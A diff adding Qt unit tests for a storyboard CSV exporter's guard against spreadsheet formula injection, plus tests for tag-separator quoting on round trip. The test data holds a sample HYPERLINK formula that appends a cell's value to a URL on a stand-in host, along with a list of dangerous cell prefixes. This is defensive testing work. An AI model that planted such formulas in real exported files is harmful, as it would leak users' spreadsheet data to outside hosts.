@@ -1,12 +1,15 @@
 // The storyboard CSV: the exact bytes of a project with an active select
 // column and a deleted one, field quoting (a lone carriage return included),
 // durations, custom cells, and a round trip through our own table import
-// that gives back every cell, custom columns included.
+// that gives back every cell, custom columns included; formula-like cells
+// written as text and read back as written; tags that hold a separator
+// kept whole.
 
 #include "export/ExportSnapshot.h"
 #include "export/StoryboardCsv.h"
 #include "export/StoryboardTableImport.h"
 
+#include "foundation/Text.h"
 #include "model/ModelSchema.h"
 #include "model/Project.h"
 #include "model/ProjectCustomColumn.h"
@@ -112,6 +115,98 @@ private Q_SLOTS:
         QFETCH(QString, value);
         QFETCH(QString, written);
         QCOMPARE(csvField(value), written);
+    }
+
+    // A cell a spreadsheet would run as a formula gets a quote in front;
+    // numbers with a sign do not; our import takes that one quote off again.
+    void formulaCells_data()
+    {
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("hyperlink") << "=HYPERLINK(\"https://x.example/?\"&B2, \"看\")"
+                                   << "'=HYPERLINK(\"https://x.example/?\"&B2, \"看\")";
+        QTest::newRow("plus") << "+A1" << "'+A1";
+        QTest::newRow("minus formula") << "-2+3*A1" << "'-2+3*A1";
+        QTest::newRow("at") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
+        QTest::newRow("tab") << "\t=1" << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1" << "'\r=1";
+        QTest::newRow("dash alone") << "-" << "'-";
+        QTest::newRow("decimal with sign") << "-5.5" << "'-5.5";
+        QTest::newRow("negative number") << "-5" << "-5";
+        QTest::newRow("phone number") << "+86 138 0000 0000" << "+86 138 0000 0000";
+        QTest::newRow("quote before a formula") << "'=x" << "''=x";
+        QTest::newRow("two quotes") << "''" << "'''";
+        QTest::newRow("quote before text") << "'hello" << "'hello";
+        QTest::newRow("formula sign inside") << "a=b" << "a=b";
+        QTest::newRow("empty") << "" << "";
+    }
+    void formulaCells()
+    {
+        QFETCH(QString, value);
+        QFETCH(QString, written);
+        QCOMPARE(formulaGuarded(value), written);
+        QCOMPARE(formulaGuardRemoved(written), value);
+    }
+
+    // Through the whole file: every formula-like cell stands in the file
+    // behind its quote, and the import gives every text back.
+    void formulaRoundTrip()
+    {
+        Fixture f;
+        f.project->setCustomColumns({});
+        const QStringList values{QStringLiteral("=HYPERLINK(\"https://x.example/?\"&B2, \"看\")"), QStringLiteral("+A1"),
+                                 QStringLiteral("@cmd"), QStringLiteral("-5"), QStringLiteral("+86 138 0000 0000"),
+                                 QStringLiteral("'=x"), QStringLiteral("'hello"), QStringLiteral("=1,2")};
+        for (int i = 0; i < values.size(); ++i) {
+            Shot::Values v;
+            v.order = i;
+            v.shotNumber = QString::number(i + 1);
+            v.content = values.at(i);
+            v.dialogue = values.at(i);
+            f.shot(v);
+        }
+        const QByteArray bytes = f.csv(false);
+        const QString text = QString::fromUtf8(bytes);
+        for (const QString &line : text.split(QStringLiteral("\r\n")).mid(1)) {
+            for (const char *danger : {",=", ",+A", ",@", ",\"="})
+                QVERIFY2(!line.contains(QLatin1String(danger)), qPrintable(line));
+        }
+        QVERIFY(text.contains(QStringLiteral(",-5,")) && text.contains(QStringLiteral(",+86 138 0000 0000,")));
+        const auto table = StoryboardTableImport::parse(StoryboardTableImport::textFromFileData(bytes));
+        const auto mapped = StoryboardTableImport::mapRows(table, StoryboardTableImport::guessFields(table.headers));
+        QVERIFY2(mapped.problems.isEmpty(), qPrintable(mapped.problems.join(u'\n')));
+        QCOMPARE(mapped.rows.size(), values.size());
+        for (int i = 0; i < values.size(); ++i) {
+            const model::ShotInput in = StoryboardTableImport::shotInput(mapped.rows.at(i));
+            QCOMPARE(in.content, values.at(i));
+            QCOMPARE(in.dialogue, values.at(i));
+        }
+    }
+
+    // A tag that holds a tag separator (or a quote) is written between
+    // quotes and comes back whole.
+    void tagsWithSeparators()
+    {
+        Fixture f;
+        f.project->setCustomColumns({});
+        const QStringList tags{QStringLiteral("夜,雨"), QStringLiteral("外景"), QStringLiteral("A、B"),
+                               QStringLiteral("say \"hi\""), QStringLiteral("甲；乙"), QStringLiteral("=x")};
+        Shot::Values v;
+        v.order = 0;
+        v.shotNumber = QStringLiteral("1");
+        v.content = QStringLiteral("画面");
+        f.shot(v)->setTags(tags);
+        const QByteArray bytes = f.csv(false);
+        QCOMPARE(tagsCell(tags), QStringLiteral("\"夜,雨\"、外景、\"A、B\"、\"say \"\"hi\"\"\"、\"甲；乙\"、=x"));
+        const auto table = StoryboardTableImport::parse(StoryboardTableImport::textFromFileData(bytes));
+        const auto mapped = StoryboardTableImport::mapRows(table, StoryboardTableImport::guessFields(table.headers));
+        QVERIFY2(mapped.problems.isEmpty(), qPrintable(mapped.problems.join(u'\n')));
+        QCOMPARE(StoryboardTableImport::shotInput(mapped.rows.first()).tags, tags);
+        // Cells typed by hand keep splitting at every separator.
+        QCOMPARE(tagsFromCell(QStringLiteral("夜，雨、外景;say \"hi\"")),
+                 (QStringList{QStringLiteral("夜"), QStringLiteral("雨"), QStringLiteral("外景"),
+                              QStringLiteral("say \"hi\"")}));
+        QCOMPARE(tagsFromCell(QStringLiteral("\"open、x")), (QStringList{QStringLiteral("\"open"), QStringLiteral("x")}));
     }
 
     void duration_data()
